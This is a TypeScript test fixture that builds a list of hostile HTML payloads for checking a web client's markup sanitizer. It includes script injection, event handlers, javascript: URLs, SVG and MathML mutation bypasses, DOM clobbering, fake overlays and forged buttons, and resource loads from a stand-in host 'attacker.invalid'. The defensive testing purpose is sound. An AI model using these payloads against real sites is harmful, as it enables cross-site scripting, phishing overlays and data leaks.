/**
 * Hostile server markup for the sinks that show it: each payload, if anything of it ran, calls
 * `__hit(id)` in the client's page; if anything of it loads, it asks `ATTACKER` for it. The list is
 * a set of base forms (scripts, handlers, addresses, SVG and MathML, clobbering, styles, overlays,
 * dressed controls, remote resources) each put in several settings (plain, in a table cell, in
 * SVG, in MathML, in a styled box, upper case). Every payload is balanced, so that one of them in
 * a batch does not swallow the ones after it.
 */

/** A host that is not the client's or the operator's: any request to it is a leak. */
export const ATTACKER_HOST = 'attacker.invalid';
/**
 * Built from the exported host name, so a test that watches for requests by host matches what the
 * payloads ask for. The `.invalid` ending is reserved and never resolves, so a request can be seen
 * leaving but reaches no server. There is no trailing slash, because the forms add the slash and
 * the path themselves.
 */
const ATTACKER = `http://${ATTACKER_HOST}`;

/**
 * One finished case, ready to be handed to a sink: the form has been made with its id and wrapped
 * in its setting.
 */
export interface Payload {
  /**
   * Unique in the list. Where the form uses it, the same id is passed to `__hit` or written into
   * the requested path, so a hit or a request leads back to its payload.
   */
  id: string;
  /**
   * Base kind and setting joined for reading in a failure, such as "url, with entities"; several
   * payloads share one kind.
   */
  kind: string;
  /**
   * Includes the markup of the setting. In the template setting the form appears twice under one
   * id, first inert inside the template and then live after it, so both copies report as the same
   * payload.
   */
  markup: string;
}

/**
 * `make` receives the final id, because the markup has to carry it; a form with nothing to report
 * may leave the parameter out.
 */
type Base = [kind: string, make: (id: string) => string];

/**
 * Uses single quotes and no spaces, so the call fits into a double-quoted attribute and also into
 * an unquoted one, as in the `noscript` form.
 */
const call = (id: string) => `__hit('${id}')`;

/**
 * The position in this list becomes the first number of the id, so a form added in the middle
 * renumbers those after it, and one added at the end does not. The style, clobbering, overlay and
 * dressed forms carry no id: they show only by their effect on the page or by a request to the
 * host. The clobbering names include `postData` and `page`, which the client has as globals. In
 * the escaped `url` form the doubled backslash leaves one in the markup, which CSS reads as plain
 * `url(`.
 */
const BASES: Base[] = [
  ['script', (id) => `<script>${call(id)}</script>`],
  ['script', (id) => `<script src="${ATTACKER}/${id}.js"></script>`],
  ['script', (id) => `<scr<script>ipt>${call(id)}</scr</script>ipt>`],
  ['script', (id) => `<noscript><p title="</noscript><img src=x onerror=${call(id)}>"></p></noscript>`],
  ['handler', (id) => `<img src="x-${id}" onerror="${call(id)}">`],
  ['handler', (id) => `<svg onload="${call(id)}"></svg>`],
  ['handler', (id) => `<details open ontoggle="${call(id)}"><summary>x</summary></details>`],
  ['handler', (id) => `<div onmouseover="${call(id)}" onclick="${call(id)}">Tap</div>`],
  ['handler', (id) => `<body onload="${call(id)}"></body>`],
  ['handler', (id) => `<marquee onstart="${call(id)}">m</marquee>`],
  ['handler', (id) => `<div onclick="billVal('1','2');${call(id)}">bill</div>`],
  ['url', (id) => `<a href="javascript:${call(id)}">link</a>`],
  ['url', (id) => `<a href="JaVaScRiPt&colon;${call(id)}">link</a>`],
  ['url', (id) => `<iframe src="javascript:parent.${call(id)}"></iframe>`],
  ['url', (id) => `<object data="javascript:${call(id)}"></object>`],
  ['url', (id) => `<embed src="data:text/html,<script>parent.${call(id)}</script>">`],
  ['url', (id) => `<a href="${ATTACKER}/${id}">away</a>`],
  ['svg', (id) => `<svg><script>${call(id)}</script></svg>`],
  ['svg', (id) => `<svg><a xlink:href="javascript:${call(id)}"><text x="5" y="15">x</text></a></svg>`],
  ['svg', (id) => `<svg><animate attributeName="onload" values="${call(id)}"></animate></svg>`],
  [
    'svg',
    (id) =>
      `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${call(id)}'/></svg>#x"></use></svg>`,
  ],
  ['svg', (id) => `<svg><foreignObject><img src="x-${id}" onerror="${call(id)}"></foreignObject></svg>`],
  [
    'mathml',
    (id) =>
      `<math><mtext><table><mglyph><style><img src=x onerror="${call(id)}"></style></mglyph></table></mtext></math>`,
  ],
  [
    'mathml',
    (id) => `<math><maction actiontype="statusline" xlink:href="javascript:${call(id)}">m</maction></math>`,
  ],
  [
    'mathml',
    (id) =>
      `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${call(id)} src>"></path></style></mtext></svg></mglyph></form></mtext></math>`,
  ],
  ['clobbering', () => `<form id="loadingDiv"><input name="hidden"></form>`],
  ['clobbering', () => `<img name="postData"><img id="page">`],
  ['clobbering', () => `<div id="proceedBtn">Proceed</div><div id="infoDiv">x</div>`],
  ['clobbering', () => `<a id="valHtml" name="valHtml" href="#">v</a>`],
  [
    'style',
    () =>
      `<style>body { background: rgb(255, 0, 0) !important } #proceedBtn, .btn { display: none !important }</style>`,
  ],
  ['style', () => `<style>@import url("${ATTACKER}/import.css");</style>`],
  [
    'style',
    () =>
      `<style>@font-face { font-family: f; src: url("${ATTACKER}/font.woff") } * { font-family: f }</style>`,
  ],
  ['style', () => `<link rel="stylesheet" href="${ATTACKER}/sheet.css">`],
  ['style', () => `<meta http-equiv="refresh" content="0; url=${ATTACKER}/">`],
  ['style', () => `<base href="${ATTACKER}/">`],
  ['style', () => `<svg><style>* { visibility: hidden }</style></svg>`],
  [
    'overlay',
    () =>
      `<div style="position: fixed; inset: 0; z-index: 99999; background: white">Transaction cancelled</div>`,
  ],
  [
    'overlay',
    () =>
      `<div style="position:absolute;top:-2000px;left:-2000px;width:9999px;height:9999px;z-index:2147483647">x</div>`,
  ],
  ['overlay', () => `<div class="overlay">Transaction cancelled</div>`],
  ['overlay', () => `<div style="position: sticky; top: 0; height: 3000px">sticky</div>`],
  ['overlay', () => `<div style="transform: translateY(-600px) scale(9)">moved</div>`],
  ['overlay', () => `<div class="screen layer">cover</div>`],
  ['overlay', () => `<div style="margin-top: -2000px; height: 4000px; background: white">pulled</div>`],
  ['dressed', () => `<div class="topBar"><button type="button" class="backArrow">Back</button></div>`],
  ['dressed', () => `<span class="topBar"><span class="backArrow">Back</span></span>`],
  ['dressed', () => `<button id="proceedBtn" class="btn">Proceed</button>`],
  ['dressed', () => `<div id="doneBtn">done</div><div id="newTransactionBtn">new</div>`],
  ['dressed', () => `<span class="eye" data-eye-for="Pin">eye</span>`],
  ['dressed', () => `<div data-bill-number="999" data-bill-amount="1">forged bill</div>`],
  ['dressed', () => `<div id="transList"><div class="transRow" data-index="0">row</div></div>`],
  ['dressed', () => `<div id="menuIcon">menu</div><div id="sideMenu9">logout</div>`],
  ['remote', (id) => `<img src="${ATTACKER}/${id}.png">`],
  [
    'remote',
    (id) => `<img srcset="${ATTACKER}/${id}.png 1x" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`,
  ],
  ['remote', (id) => `<div style="background-image: url('${ATTACKER}/${id}.png')">bg</div>`],
  ['remote', (id) => `<div style="background: u\\rl(${ATTACKER}/${id}.png)">escaped</div>`],
  ['remote', (id) => `<table background="${ATTACKER}/${id}.png"><tr><td>t</td></tr></table>`],
  ['remote', (id) => `<video poster="${ATTACKER}/${id}.png"></video>`],
  ['remote', (id) => `<svg><image href="${ATTACKER}/${id}.png" width="10" height="10"></image></svg>`],
  ['remote', (id) => `<svg><rect width="10" height="10" fill="url(${ATTACKER}/${id}.svg#p)"></rect></svg>`],
  ['remote', (id) => `<a ping="${ATTACKER}/${id}" href="#">ping</a>`],
  ['remote', (id) => `<input type="image" src="${ATTACKER}/${id}.png">`],
  ['remote', (id) => `<audio src="${ATTACKER}/${id}.mp3" autoplay></audio>`],
  [
    'remote',
    (id) =>
      `<div style="list-style-image: url(${ATTACKER}/${id}.png); cursor: url(${ATTACKER}/${id}.cur), auto">l</div>`,
  ],
];

/** The settings each base form is tried in. */
const SETTINGS: Array<[name: string, wrap: (markup: string) => string]> = [
  ['plain', (m) => m],
  ['in a cell', (m) => `<table class="txSummary"><tbody><tr><th>Note</th><td>${m}</td></tr></tbody></table>`],
  ['in svg', (m) => `<svg><foreignObject width="100" height="50">${m}</foreignObject></svg>`],
  ['in mathml', (m) => `<math><mi>${m}</mi></math>`],
  ['in a styled box', (m) => `<div style="color: rgb(0, 0, 1); padding: 2px">${m}</div>`],
  [
    'upper case',
    (m) =>
      m.replace(/<(\/?)([a-z]+)/g, (_all, slash: string, tag: string) => `<${slash}${tag.toUpperCase()}`),
  ],
  ['after a bill row', (m) => `<div class="billRow" onclick="billVal('B1','5.00')">Bill</div>${m}`],
  ['inside a template', (m) => `<template>${m}</template>${m}`],
  ['with entities', (m) => m.replaceAll('javascript:', 'jav&#x09;ascript:').replaceAll('__hit', '&#95;_hit')],
];

/**
 * Built once when the module loads, so both lists must be defined above this point. The nine
 * settings of one form stand together before the next form begins: form 11 in setting 8 is at
 * index 11 * 9 + 8 = 107. A new form therefore adds nine payloads, and a new setting adds one for
 * each form.
 */
export const PAYLOADS: Payload[] = BASES.flatMap(([kind, make], b) =>
  SETTINGS.map(([setting, wrap], s) => {
    // Only letters, digits and a hyphen, so the id can stand in a quoted script string, an
    // attribute or a path without escaping. Both numbers count from 0: `p4-5` is the fifth form in
    // the sixth setting.
    const id = `p${b}-${s}`;
    // The form is made first and wrapped second, because two settings rewrite its text. For
    // `p11-8` the link to `javascript:__hit('p11-8')` comes out as
    // `jav&#x09;ascript:&#95;_hit('p11-8')`, which an HTML parser decodes again inside the
    // attribute. For `p4-5` the upper-case setting turns `<img` into `<IMG` and leaves the handler
    // and the id alone, as `__hit` has to keep its case to be found.
    return { id, kind: `${kind}, ${setting}`, markup: wrap(make(id)) };
  }),
);
